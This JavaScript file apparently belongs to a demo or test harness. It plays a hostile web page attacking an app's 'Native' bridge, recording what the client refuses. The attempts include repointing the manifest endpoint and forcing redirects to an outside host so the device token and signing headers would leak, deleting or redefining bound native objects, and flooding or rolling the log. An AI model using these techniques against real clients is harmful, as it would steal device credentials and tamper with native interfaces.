// The page as an attacker, the demo's last step (so that nothing it tries can spoil the steps
// before it): it hands the stand-in's device credentials over, then tries to delete bound native
// objects, to replace or delete "Native" and its modules, to point the stream-manifest service at a
// host outside the service and at plain http, to have signing headers follow redirects (of its own
// loads, and of the browser's signed manifest requests, which it has the manifest service
// redirect), to flood the log with one sparse array, and to make the device id's log lines roll the
// log file. Each part prints what it tried and what the client refused.
(function () {
    'use strict';

    function step(name, run) {
        demo.step('attacks ' + name, run);
    }

    function request(method, url, then) {
        var xhr = new XMLHttpRequest();
        xhr.open(method, url);
        xhr.onloadend = function () { then(xhr.status, xhr.responseText); };
        xhr.send(method === 'POST' ? '{}' : null);
    }

    function signingHeaders(text) {
        try {
            var names = JSON.parse(text).headers.filter(function (name) { return name.indexOf('x-oxu-') === 0; });
            return names.length ? names.join(' ') : 'none';
        } catch (e) {
            return 'unreadable';
        }
    }

    // A line holding the word "Error" becomes an error record of the client: the outcome says
    // only whether the language refused.
    function attempt(f) {
        try {
            f();
            return 'allowed';
        } catch (e) {
            return e instanceof TypeError ? 'refused' : 'failed otherwise';
        }
    }

    // The credentials reach the browser's store on their own time: a signed request is asked
    // until the service accepts its signature.
    step('credentials', function (done) {
        request('GET', '/standin/device-registration', function (status, text) {
            var device = status === 200 ? JSON.parse(text) : {};
            Native.NetworkLib.DeviceAuth.saveDeviceCredentials(device.oxuToken || '', device.signingKey || '');
            var tries = 0;
            (function signed() {
                request('POST', '/tamrel/compartments/standin/handlers/echo', function (answered) {
                    if (answered === 200 || ++tries >= 40) {
                        console.log(demo.note('attacks: credentials handed over, a signed request answered ' + answered));
                        done();
                        return;
                    }
                    setTimeout(signed, 250);
                });
            })();
        });
    });

    step('deleteLater', function (done) {
        var offering = [];
        var seen = [];
        (function walk(object, path, depth) {
            if (!object || typeof object !== 'object' || depth > 5 || seen.indexOf(object) >= 0)
                return;
            seen.push(object);
            if (typeof object.deleteLater === 'function') {
                offering.push(path);
                try { object.deleteLater(); } catch (e) {}
            }
            Object.keys(object).forEach(function (key) {
                var value;
                try { value = object[key]; } catch (e) { return; }
                walk(value, path + '.' + key, depth + 1);
            });
        })(Native, 'Native', 0);
        console.log(demo.note('attacks: deleteLater offered by ' + offering.length + ' bound objects' +
                              (offering.length ? ': ' + offering.join(' ') : '')));
        done();
    });

    step('Native', function (done) {
        var root = Native;
        var player = Native.Player;
        console.log(demo.note('attacks: defineProperty on window.Native ' +
                              attempt(function () { Object.defineProperty(window, 'Native', {value: {}}); })));
        console.log(demo.note('attacks: defineProperty on Native.Player ' +
                              attempt(function () { Object.defineProperty(Native, 'Player', {value: {}}); })));
        console.log(demo.note('attacks: defineProperty on Native.Player.Config ' +
                              attempt(function () { Object.defineProperty(Native.Player, 'Config', {value: {}}); })));
        console.log(demo.note('attacks: delete of Native.Player ' + attempt(function () { delete Native.Player; })));
        console.log(demo.note('attacks: delete of window.Native ' + attempt(function () { delete window.Native; })));
        console.log(demo.note('attacks: Native and its modules kept: ' + (window.Native === root && Native.Player === player)));
        done();
    });

    // Each endpoint would have the device token and a signature sent where the service is not;
    // a manifest fetched after it shows where manifests go.
    step('fenx endpoints', function (done) {
        var player = Native.Player;
        var endpoints = ['https://www.tarsekmirror.com/fenx/', 'http://' + location.host + '/fenx/'];
        (function next(index) {
            if (index === endpoints.length) {
                done();
                return;
            }
            player.Config.setFENXEndpoint(endpoints[index]);
            var listener = function (name) {
                if (name !== 'loadeddata' && name !== 'loadfailed' && name !== 'error')
                    return;
                player.emitEvent.disconnect(listener);
                player.stop();
                console.log(demo.note('attacks: a fenx source after the endpoint ' + endpoints[index] + ' says ' + name));
                next(index + 1);
            };
            player.emitEvent.connect(listener);
            player.load('fenx://getHLSManifest/attack-customer/attack-tone-' + index + '/128000', 'attack-' + index);
        })(0);
    });

    // The manifest service answers the browser's signed manifest request with a redirect (the
    // stand-in is told to): to a host outside the service, whose echo would show the device token
    // had the browser followed it, and to another signed path of the service, which checks a
    // signature made for that path.
    step('manifest redirects', function (done) {
        var player = Native.Player;
        var moves = [
            {id: 'attack-moved-out', status: 302, to: 'https://www.tarsekmirror.com/standin/outside/fenx/echo'},
            {id: 'attack-moved-on', status: 307, to: '/tamrel/compartments/standin/handlers/fenx-moved'},
        ];
        (function next(index) {
            if (index === moves.length) {
                done();
                return;
            }
            var move = moves[index];
            request('POST', '/standin/script/fenx-' + move.id + '?answer=' + move.status + '&header=' +
                    encodeURIComponent('Location:' + move.to), function () {
                var listener = function (name) {
                    if (name !== 'loadeddata' && name !== 'loadfailed' && name !== 'error')
                        return;
                    player.emitEvent.disconnect(listener);
                    player.stop();
                    console.log(demo.note('attacks: a fenx source whose manifest request was redirected to ' +
                                          move.to + ' says ' + name));
                    next(index + 1);
                };
                player.emitEvent.connect(listener);
                player.load('fenx://getHLSManifest/attack-customer/' + move.id + '/128000', move.id);
            });
        })(0);
    });

    step('redirects', function (done) {
        request('GET', '/wendax/standin/redirect-admitted', function (status, text) {
            console.log(demo.note('attacks: a signed load redirected to the image host answered ' + status +
                                  ', signing headers: ' + signingHeaders(text)));
            request('GET', '/wendax/standin/redirect-unsigned', function (status, text) {
                console.log(demo.note('attacks: a signed load redirected to an unsigned path answered ' + status +
                                      ', signing headers: ' + signingHeaders(text)));
                request('POST', '/wendax/standin/redirect-signed', function (status) {
                    console.log(demo.note('attacks: a signed load redirected to another signed host answered ' + status));
                    request('GET', '/standin/echo?next=/wendax/y', function (status, text) {
                        console.log(demo.note('attacks: a signed path in the query answered ' + status +
                                              ', signing headers: ' + signingHeaders(text)));
                        done();
                    });
                });
            });
        });
    });

    step('sparse array', function (done) {
        var sparse = [];
        sparse.length = 200000;
        Native.LoggerLib.logInfo(sparse);
        console.log(demo.note('attacks: a sparse array of 200000 holes was handed to LoggerLib.logInfo'));
        done();
    });

    step('device id', function (done) {
        Native.LoggerLib.setMaxLogSize(1);
        var id;
        for (var i = 0; i < 800; ++i)
            id = Native.SystemLib.deviceId();
        Native.LoggerLib.setMaxLogSize(10485760);
        console.log(demo.note('attacks: 800 device ids asked with the smallest log size, the last ' + id.length +
                              ' characters long'));
        done();
    });

}());
